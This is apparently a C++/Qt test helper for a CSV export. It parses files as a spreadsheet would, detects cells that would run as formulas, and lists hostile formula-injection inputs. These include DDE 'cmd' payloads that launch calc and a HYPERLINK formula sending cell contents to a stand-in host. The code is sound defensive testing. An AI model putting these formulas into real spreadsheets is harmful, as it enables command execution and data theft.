#include "support/lettorefoglio.h"

#include "platform/cp1252.h"
#include "platform/regional.h"

namespace tz::test {

using namespace Qt::StringLiterals;

QList<QStringList> leggiComeFoglio(const QByteArray &file)
{
    QList<QStringList> righe;
    for (const QString &riga : cp1252::decode(file).split(u"\r\n"_s)) {
        QStringList celle;
        qsizetype i = 0;
        while (true) {
            qsizetype j = i;
            while (j < riga.size() && riga[j] == u' ')
                ++j;
            QString cella;
            if (j < riga.size() && riga[j] == u'"') {
                ++j;
                while (j < riga.size()) {
                    if (riga[j] == u'"') {
                        if (j + 1 < riga.size() && riga[j + 1] == u'"') {
                            cella += u'"';
                            j += 2;
                            continue;
                        }
                        ++j;
                        break;
                    }
                    cella += riga[j++];
                }
                // What follows the closing quote up to the ";" stays with it.
                while (j < riga.size() && riga[j] != u';')
                    cella += riga[j++];
            } else {
                j = i;
                while (j < riga.size() && riga[j] != u';')
                    cella += riga[j++];
            }
            celle << cella;
            if (j >= riga.size())
                break;
            i = j + 1;
        }
        righe << celle;
    }
    return righe;
}

bool siEsegue(const QString &cella)
{
    qsizetype i = 0;
    while (i < cella.size() && cella[i] == u' ')
        ++i;
    if (i == cella.size())
        return false;
    const QStringView c = QStringView(cella).sliced(i);
    const QChar p = c.front();
    return (p == u'=' || p == u'+' || p == u'-' || p == u'@' || p == u'\t' || p == u'\r')
           && !regional::readsAsNumber(c) && c.count(u'-') != c.size();
}

const QStringList &formuleOstili()
{
    static const QStringList t = {
        u"=1+1"_s,
        u"\"=1+1\""_s,
        u"\"=cmd|' /C calc'!A0\""_s,
        u"  =1+1"_s,
        u"\" +1+1\""_s,
        u"+CMD|' /C calc'!A0"_s,
        u"-2+3+cmd|' /C calc'!A0"_s,
        u"@SUM(1+1)*cmd|' /C calc'!A0"_s,
        u"=HYPERLINK(\"http://x.test/\"&A1,\"Apri\")"_s,
        u"a\";\"=1+1"_s,
        u"\t=1+1"_s,
    };
    return t;
}

} // namespace tz::test
